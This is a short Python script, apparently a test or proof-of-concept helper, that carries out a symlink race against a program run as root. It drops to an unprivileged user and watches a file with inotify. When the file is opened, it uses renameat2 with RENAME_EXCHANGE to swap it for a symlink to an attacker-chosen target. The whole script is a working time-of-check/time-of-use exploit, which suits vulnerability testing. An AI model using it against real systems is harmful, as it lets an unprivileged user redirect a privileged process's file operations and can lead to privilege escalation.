#!/usr/bin/env python3
"""The BBS user's attack on a root run: the moment a program opens DIR/NAME, the file under
that name is exchanged for a symbolic link to TARGET (inotify, then renameat2 with
RENAME_EXCHANGE), so that a program that looks at the name again finds the link.

Usage: swap_on_open.py UID GID DIR NAME TARGET READY_FILE
Runs as UID:GID (the BBS user); touches READY_FILE once it watches; exits after one swap, and
prints "swapped" when it made one.
"""
import ctypes
import os
import sys

IN_OPEN = 0x20
AT_FDCWD = -100
RENAME_EXCHANGE = 2


def main() -> int:
    uid, gid, directory, name, target, ready = int(sys.argv[1]), int(sys.argv[2]), *sys.argv[3:7]
    os.setgroups([])
    os.setgid(gid)
    os.setuid(uid)
    libc = ctypes.CDLL(None, use_errno=True)
    path = os.path.join(directory, name).encode()
    bait = os.path.join(directory, ".bait").encode()
    os.symlink(target, bait)
    watch = libc.inotify_init1(0)
    if watch < 0 or libc.inotify_add_watch(watch, path, IN_OPEN) < 0:
        print("cannot watch", file=sys.stderr)
        return 1
    open(ready, "w").close()
    os.read(watch, 4096)
    if libc.renameat2(AT_FDCWD, bait, AT_FDCWD, path, RENAME_EXCHANGE) != 0:
        print("cannot swap:", os.strerror(ctypes.get_errno()), file=sys.stderr)
        return 1
    print("swapped")
    return 0


if __name__ == "__main__":
    sys.exit(main())
